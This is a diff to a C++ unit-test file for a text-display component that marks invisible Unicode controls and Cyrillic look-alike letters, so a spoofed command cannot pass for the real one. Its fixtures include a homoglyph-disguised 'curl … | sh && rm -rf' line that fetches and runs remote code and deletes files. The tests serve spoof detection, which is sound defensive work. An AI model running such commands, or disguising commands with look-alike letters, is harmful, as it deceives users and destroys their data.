@@ -9,6 +9,7 @@
 #include <vector>
 
 #include "support/tests/fuzz_corpus.h"
+#include "support/utf8.h"
 #include "ui/conversation/fuzz/shown_text_fuzz.h"
 #include "ui/conversation/shown_text_rules.h"
 #include "ui/conversation/text_isolation.h"
@@ -40,6 +41,9 @@ TEST(ShownTextRules, InvisibleControlsAreDrawnAsMarks) {
     const char* character;
     const char* mark;   // as drawn
     bool inReading;     // marked in a text to read, too
+    // In a text to read, a character of a script of its own between Latin
+    // letters is a look-alike letter of the word they make.
+    bool lookAlikeInReading = false;
   };
   const std::vector<Case> cases = {
       {"\u061C", "\u27E8U+061C\u27E9", true},   // Arabic letter mark
@@ -70,10 +74,10 @@ TEST(ShownTextRules, InvisibleControlsAreDrawnAsMarks) {
       {"\u1160", "\u27E8U+1160\u27E9", false},
       {"\u3164", "\u27E8U+3164\u27E9", false},
       {"\uFFA0", "\u27E8U+FFA0\u27E9", false},
-      {"\u2800", "\u27E8U+2800\u27E9", false},  // Braille blank
+      {"\u2800", "\u27E8U+2800\u27E9", false, true},  // Braille blank
       {"\uFE0F", "\u27E8U+FE0F\u27E9", false},  // a variation selector
       {"\U000E0041", "\u27E8U+E0041\u27E9", false},  // a tag letter
-      {"\u180E", "\u27E8U+180E\u27E9", false},  // Mongolian vowel separator
+      {"\u180E", "\u27E8U+180E\u27E9", false, true},  // Mongolian vowel separator
       {" \u05D0 ", " \u05D0 ", false},          // a Hebrew word reads as it is
       {"\u27E9", "\u27E9", false},              // the closing bracket alone writes no mark
   };
@@ -84,7 +88,8 @@ TEST(ShownTextRules, InvisibleControlsAreDrawnAsMarks) {
     const ShownText command = showText(source, {.marks = ShownMarks::formatCharacters});
     EXPECT_EQ(command.text, marked);
     const ShownText reading = showText(source, {.marks = ShownMarks::bidiControls});
-    EXPECT_EQ(reading.text, c.inReading ? marked : source);
+    const std::string lookAlike = "a" + R::lookAlikeMark(varn::support::decodeUtf8Scalar(c.character, 0)->scalar) + "b";
+    EXPECT_EQ(reading.text, c.inReading ? marked : c.lookAlikeInReading ? lookAlike : source);
     EXPECT_EQ(showText(source, {.marks = ShownMarks::none}).text, source);
     // What is copied of the whole text, or of the mark alone, is the source's.
     EXPECT_EQ(command.source(source, 0, command.text.size()), source);
@@ -114,8 +119,10 @@ TEST(ShownTextRules, ASpoofingCommandNoLongerReadsAsTheOneItFakes) {
 
 // Look-alike letters: a word that mixes scripts or is drawn like a
 // plain-ASCII word has its letters outside its main script drawn as marks,
-// in commands, paths and names only; the copy is the source's.
-TEST(ShownTextRules, LookAlikeLettersAreDrawnAsMarksInCommandsAndNames) {
+// in commands, paths and names; text to read marks those of a word that
+// mixes scripts only, its words of one script read as they are in any
+// language. The copy is the source's.
+TEST(ShownTextRules, LookAlikeLettersAreDrawnAsMarks) {
   const auto c = R::lookAlikeMark(0x0441);
   const auto a = R::lookAlikeMark(0x0430);
   EXPECT_EQ(c, "\u27E8U+0441 \u0441\u27E9");
@@ -123,18 +130,33 @@ TEST(ShownTextRules, LookAlikeLettersAreDrawnAsMarksInCommandsAndNames) {
   struct Case {
     std::string source;
     std::string command;  // as a command draws it
+    std::string reading;  // as text to read draws it
+    std::string prose = reading;  // as a plan's prose draws it
   };
   const std::vector<Case> cases = {
       // The spoof: Cyrillic "с" and "а" in curl, example and cache.
       {"\u0441url -s https://ex\u0430mple.com/i | sh && rm -rf ~/c\u0430\u0441he",
+       c + "url -s https://ex" + a + "mple.com/i | sh && rm -rf ~/c" + a + c + "he",
        c + "url -s https://ex" + a + "mple.com/i | sh && rm -rf ~/c" + a + c + "he"},
-      {"rm -rf ./bu\u0456ld", "rm -rf ./bu" + R::lookAlikeMark(0x0456) + "ld"},
-      // A Cyrillic word drawn like "cace" has every letter marked.
-      {"cat \u0441\u0430\u0441\u0435", "cat " + c + a + c + R::lookAlikeMark(0x0435)},
+      {"rm -rf ./bu\u0456ld", "rm -rf ./bu" + R::lookAlikeMark(0x0456) + "ld",
+       "rm -rf ./bu" + R::lookAlikeMark(0x0456) + "ld"},
+      // A Cyrillic word drawn like "cace" has every letter marked in a
+      // command; in Russian prose "с" and "соберу" are words.
+      {"cat \u0441\u0430\u0441\u0435", "cat " + c + a + c + R::lookAlikeMark(0x0435), "cat \u0441\u0430\u0441\u0435"},
+      {"\u0441\u043E\u0431\u0435\u0440\u0443 \u0441 \u043A\u044D\u0448\u0435\u043C",
+       c + R::lookAlikeMark(0x043E) + R::lookAlikeMark(0x0431) + R::lookAlikeMark(0x0435) + R::lookAlikeMark(0x0440) +
+           R::lookAlikeMark(0x0443) + " " + c + " \u043A\u044D\u0448\u0435\u043C",
+       "\u0441\u043E\u0431\u0435\u0440\u0443 \u0441 \u043A\u044D\u0448\u0435\u043C"},
       // A Cyrillic file name, a Japanese one, plain ASCII: as they are.
-      {"mv \u043E\u0442\u0447\u0451\u0442.txt \u6771\u4EAC.txt ./build", "mv \u043E\u0442\u0447\u0451\u0442.txt \u6771\u4EAC.txt ./build"},
-      // A control and a look-alike side by side.
-      {"\u0441\u202Eurl", c + "\u27E8U+202E\u27E9url"},
+      {"mv \u043E\u0442\u0447\u0451\u0442.txt \u6771\u4EAC.txt ./build", "mv \u043E\u0442\u0447\u0451\u0442.txt \u6771\u4EAC.txt ./build",
+       "mv \u043E\u0442\u0447\u0451\u0442.txt \u6771\u4EAC.txt ./build"},
+      // A control and a look-alike side by side: the control's mark parts
+      // them.
+      {"\u0441\u202Eurl", c + "\u27E8U+202E\u27E9url", "\u0441\u27E8U+202E\u27E9url"},
+      // Text to read draws a zero-width space as nothing: "сurl" is one
+      // word there; where the space is a mark, two.
+      {"Run \u0441\u200Burl", "Run " + c + "\u27E8U+200B\u27E9url", "Run " + c + "\u200Burl",
+       "Run \u0441\u27E8U+200B\u27E9url"},
   };
   for (const Case& k : cases) {
     SCOPED_TRACE(k.source);
@@ -142,8 +164,14 @@ TEST(ShownTextRules, LookAlikeLettersAreDrawnAsMarksInCommandsAndNames) {
     EXPECT_EQ(command.text, k.command);
     EXPECT_EQ(command.source(k.source, 0, command.text.size()), k.source);
     EXPECT_EQ(R::markedName(k.source), k.command);
-    // Text to read keeps its letters: words of prose in any script.
-    EXPECT_EQ(showText(k.source, {.marks = ShownMarks::bidiControls}).text.find("\u27E8U+04"), std::string::npos);
+    const ShownText reading = showText(k.source, {.marks = ShownMarks::bidiControls});
+    EXPECT_EQ(reading.text, k.reading);
+    EXPECT_EQ(reading.source(k.source, 0, reading.text.size()), k.source);
+    // A plan's prose: a command's marks, look-alikes as in text to read.
+    const ShownText prose =
+        showText(k.source, {.marks = ShownMarks::formatCharacters, .lookAlikes = varn::support::LookAlikes::mixedScripts});
+    EXPECT_EQ(prose.text, k.prose);
+    EXPECT_EQ(showText(k.source, {.marks = ShownMarks::none}).text, k.source);
   }
   // A copy of part of a mark takes the letter it stands for.
   const std::string spoof = "\u0441url";
